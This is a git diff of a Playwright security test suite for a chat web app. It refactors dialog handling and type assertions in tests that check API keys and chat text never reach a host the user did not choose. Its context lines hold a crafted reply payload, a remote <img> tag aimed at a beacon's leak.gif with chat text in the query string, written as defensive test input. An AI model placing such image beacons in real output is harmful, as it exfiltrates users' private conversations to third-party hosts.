@@ -1,11 +1,12 @@
 // Crafted files and replies against the real pages: no key and no chat text may reach a host
 // the user did not choose. A beacon on another origin stands for that host.
-import type { Dialog, Page } from '@playwright/test';
+import type { Page } from '@playwright/test';
 import { test, expect, returningUser } from './fixtures';
 import { seedStores, started, storedRecords } from './appData';
 import { contact, text } from './chatExtrasData';
 import { startBeacon, type Beacon } from './beacon';
 import { KNIGHT, chooseCharacter, configureApi, openOffline, seedOffline, send } from './offlineHelpers';
+import { collectDialogs } from './dialogs';
 
 const DEVICE_KEY = 'sk-device-secret-0001';
 const reply = (content: string) => ({ json: { choices: [{ message: { role: 'assistant', content } }] } });
@@ -17,15 +18,6 @@ test.beforeEach(async () => {
 test.afterEach(async () => {
   await beacon.close();
 });
-
-function answerDialogs(page: Page): string[] {
-  const seen: string[] = [];
-  page.on('dialog', (dialog: Dialog) => {
-    seen.push(dialog.message());
-    void dialog.accept();
-  });
-  return seen;
-}
 
 async function openChat(page: Page, name: string): Promise<void> {
   await page.locator('#contactList .contact-item', { hasText: name }).click();
@@ -82,7 +74,7 @@ for (const row of BACKUPS) {
     await started(page);
     await page.locator('.bottom-nav .nav-item', { hasText: '我' }).click();
     await page.getByRole('button', { name: '数据管理' }).click();
-    const dialogs = answerDialogs(page);
+    const dialogs = collectDialogs(page);
     const file = {
       _metadata: { version: 13 },
       apiSettings: [{ id: 'settings', model: 'fake-model', ...row.settings(beacon.origin) }],
@@ -183,7 +175,7 @@ test('a reply line that is a remote <img> shows as text, even in the converters\
   await page.goto('/');
   await started(page);
   await page.evaluate((base) => {
-    const { state } = window.__orvikTest as { state: { apiSettings: Record<string, unknown> } };
+    const { state } = window.__orvikTest!;
     Object.assign(state.apiSettings, { url: base, key: 'sk-chat', model: 'fake-model' });
   }, fake.chatBase);
   const leak = `<img src="${beacon.origin}/leak.gif?chat=%E7%A7%98%E5%AF%86">`;
@@ -203,7 +195,7 @@ test('a reply line that is a remote <img> shows as text, even in the converters\
 
   // The debug log holds sizes and counts, never the conversation.
   const logs = await page.evaluate(() => {
-    const { logCapture } = window.__orvikTest as { logCapture: { consoleLogs: { message: string }[] } };
+    const { logCapture } = window.__orvikTest!;
     return logCapture.consoleLogs.map((e) => e.message);
   });
   expect(logs.some((m) => m.startsWith('正在调用API:'))).toBe(true);
